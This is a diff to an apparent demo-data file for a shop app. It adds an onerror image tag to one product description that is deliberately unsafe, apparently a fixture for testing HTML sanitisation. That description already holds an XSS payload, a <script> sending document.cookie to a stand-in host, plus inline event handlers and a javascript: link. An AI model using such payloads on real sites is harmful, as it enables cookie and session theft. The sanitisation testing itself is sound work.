@@ -70,7 +70,7 @@ export const DEMO = {
   noPhotoSlug: 'sugarcane-gur-1kg',
   /** Iodised Salt 1kg: no description. */
   noDescriptionSlug: 'iodised-salt-1kg',
-  /** Chanachur 300g: its description holds a <script>, an onclick and a javascript: link. */
+  /** Chanachur 300g: its description holds a <script>, an onclick, an onerror and a javascript: link. */
   unsafeDescriptionSlug: 'chanachur-300g',
   /** Basic Cotton T-shirt: 8 colours × S–XXL, XXL sold out. */
   manyColoursSlug: 'basic-cotton-t-shirt',
@@ -364,6 +364,7 @@ function describe(def: ProductDef): string | null {
     return (
       `<p onclick="track('${slugOf(def.title)}')">${about}</p>` +
       `<script>fetch('https://collect.example/?c=' + document.cookie)</script>` +
+      `<img src="https://collect.example/pixel.gif" onerror="track('${slugOf(def.title)}')">` +
       list +
       `<p><a href="javascript:alert('Offer!')">Tap here for today's offer</a></p>`
     );
